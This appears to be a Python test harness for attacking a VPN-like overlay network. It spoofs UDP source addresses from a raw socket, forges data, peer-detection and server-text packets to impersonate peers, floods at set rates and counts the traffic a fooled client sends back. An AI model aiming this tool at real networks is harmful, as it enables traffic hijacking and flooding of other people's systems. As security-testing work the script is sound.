#!/usr/bin/env python3
"""An outsider without the network's keys, for the overlay attack tests.

Sends forged overlay datagrams from a raw socket (so the UDP source address
and port are whatever --src says) and counts what comes back to that source
port: a client that took the forger for a peer sends its traffic there.

  ovly_forge.py --to 198.51.100.11:40000 --src 198.51.100.66:7777 \\
      --kind data --claim 203.0.113.3 --target 203.0.113.2 --count 20000 \\
      --per-sec 2000 --out result.json [--hold]

Kinds (headers are plain, bit 0x20, so no scramble key is needed; nothing is
encrypted with the session key, which the forger does not have):
  data          type 0 from --claim to --target, a random payload of 16-64
                bytes in whole blocks (about 1 in 256 passes CBC padding)
  detect-reply  type 2, opcode 9 naming --claim as the peer that answers
  detect-req    type 1, opcode 8 from a new invented requester each time
                (10.200.0.0/16 counting up), naming --target
  junk          24 random bytes
  text          type 3 "TunIPReply" (plain payload) claiming the server

--runs N sends the datagrams N at a time as one segmented message
(UDP_SEGMENT) from an ordinary socket bound to --src, which must then be the
forger's own address: equal datagrams with a shorter last one, as a fast
sender's burst, which a receiver's kernel may join into one run again.

--per-sec 0 sends as fast as the socket takes them. --duration S sends for S
seconds instead of --count datagrams. --hold keeps counting replies after
the last datagram until SIGTERM. The result file holds {"sent": n,
"received": m, "from": ["ip:port", ...]} and is written when sending ends
(and again at exit with --hold).
"""
import argparse
import json
import os
import random
import select
import signal
import socket
import struct
import sys
import time

sys.path.insert(0, os.path.join(os.path.dirname(os.path.abspath(__file__)), "..", "peer"))
import ovlywire as w  # noqa: E402


def hostport(text):
    host, _, port = text.rpartition(":")
    return host, int(port)


def ip_checksum(data):
    if len(data) % 2:
        data += b"\0"
    total = sum(struct.unpack("!%dH" % (len(data) // 2), data))
    total = (total & 0xFFFF) + (total >> 16)
    total = (total & 0xFFFF) + (total >> 16)
    return ~total & 0xFFFF


def udp_packet(src, dst, payload):
    """An IPv4 packet holding one UDP datagram (UDP checksum 0: none)."""
    (sip, sport), (dip, dport) = src, dst
    udp = struct.pack("!HHHH", sport, dport, 8 + len(payload), 0) + payload
    hdr = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + len(udp), random.getrandbits(16), 0, 64, 17, 0,
                      socket.inet_aton(sip), socket.inet_aton(dip))
    hdr = hdr[:10] + struct.pack("!H", ip_checksum(hdr)) + hdr[12:]
    return hdr + udp


def forge(kind, n, claim, target, vid, blocks=0):
    plain = w.F_HDR_PLAIN | 6
    if kind == "data":
        h = w.Header(type=0, byte1=plain, vid=vid, src=claim, dst=target)
        return h.pack() + os.urandom(16 * (blocks or random.randint(1, 4)))
    if kind == "detect-reply":
        h = w.Header(type=2, byte1=plain, vid=vid, src=claim, dst=target)
        return w.build_ctrl(h, 9, {28: struct.pack(">I", claim), 32: struct.pack(">I", target)}, b"", 36)
    if kind == "detect-req":
        requester = 0x0AC80000 + (n & 0xFFFF)
        h = w.Header(type=1, byte1=plain, vid=vid, src=requester, dst=target)
        return w.build_ctrl(h, 8, {28: struct.pack(">I", target), 32: struct.pack(">I", requester)}, b"", 36)
    if kind == "junk":
        return os.urandom(24)
    if kind == "text":
        h = w.Header(type=3, byte1=plain | w.F_PAYLOAD_PLAIN, vid=vid)
        return h.pack() + w.format_text("TunIPReply", [("ip", "1"), ("prefix", "24")])
    raise ValueError(kind)


UDP_SEGMENT = 103


def send_run(sock, to, a, sent, claim, target):
    """One run of equal datagrams (the last one a block shorter) as one
    segmented message: the number of datagrams in it."""
    n = min(a.runs, (a.count - sent) if a.count else a.runs)
    blocks = random.randint(2, 4)
    dgs = [forge(a.kind, sent + i, claim, target, a.vid, blocks) for i in range(n - 1)]
    dgs.append(forge(a.kind, sent + n - 1, claim, target, a.vid, blocks - 1))
    seg = struct.pack("=H", len(dgs[0]))
    sock.sendmsg([b"".join(dgs)], [(socket.SOL_UDP, UDP_SEGMENT, seg)], 0, to)
    return n


def main():
    p = argparse.ArgumentParser(description="forged overlay datagrams from a raw socket")
    p.add_argument("--to", required=True)
    p.add_argument("--src", required=True, help="source ip:port written into the datagrams")
    p.add_argument("--kind", required=True, choices=["data", "detect-reply", "detect-req", "junk", "text"])
    p.add_argument("--claim", default="0.0.0.0", help="overlay address the forger claims")
    p.add_argument("--target", default="0.0.0.0", help="overlay address of the victim or the named peer")
    p.add_argument("--vid", type=int, default=0)
    p.add_argument("--count", type=int, default=0)
    p.add_argument("--duration", type=float, default=0)
    p.add_argument("--per-sec", type=float, default=0)
    p.add_argument("--out", required=True)
    p.add_argument("--hold", action="store_true")
    p.add_argument("--runs", type=int, default=0, help="datagrams per segmented message (data kind)")
    a = p.parse_args()
    to, src = hostport(a.to), hostport(a.src)
    claim, target = w.ip2int(a.claim), w.ip2int(a.target)

    raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
    # Whatever the victim sends to the forger's port lands here.
    listen = None
    try:
        listen = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        listen.bind(src)
        listen.setblocking(False)
    except OSError:
        listen = None  # a spoofed source that is not ours: nothing to count
    seen = {"received": 0, "from": set()}
    if a.runs and (listen is None or a.kind != "data"):
        sys.exit("--runs needs the data kind and a --src of the forger's own")

    def drain():
        while listen is not None:
            try:
                _, who = listen.recvfrom(4096)
            except (BlockingIOError, InterruptedError):
                return
            seen["received"] += 1
            seen["from"].add("%s:%d" % who)

    sent = 0

    def write():
        drain()
        with open(a.out + ".tmp", "w") as f:
            json.dump({"sent": sent, "received": seen["received"], "from": sorted(seen["from"])}, f)
        os.replace(a.out + ".tmp", a.out)

    stop = {"now": False}
    signal.signal(signal.SIGTERM, lambda *_: stop.__setitem__("now", True))
    start = time.monotonic()
    while not stop["now"]:
        if a.duration and time.monotonic() - start >= a.duration:
            break
        if not a.duration and sent >= a.count:
            break
        if a.per_sec and sent >= (time.monotonic() - start) * a.per_sec:
            time.sleep(0.002)
            drain()
            continue
        try:
            if a.runs:
                sent += send_run(listen, to, a, sent, claim, target)
            else:
                raw.sendto(udp_packet(src, to, forge(a.kind, sent, claim, target, a.vid)), (to[0], 0))
                sent += 1
        except (BlockingIOError, InterruptedError):
            continue
        if sent % 256 == 0:
            drain()
    write()
    while a.hold and not stop["now"]:
        if listen is not None:
            select.select([listen], [], [], 0.2)
        else:
            time.sleep(0.2)
        drain()
    write()


if __name__ == "__main__":
    main()
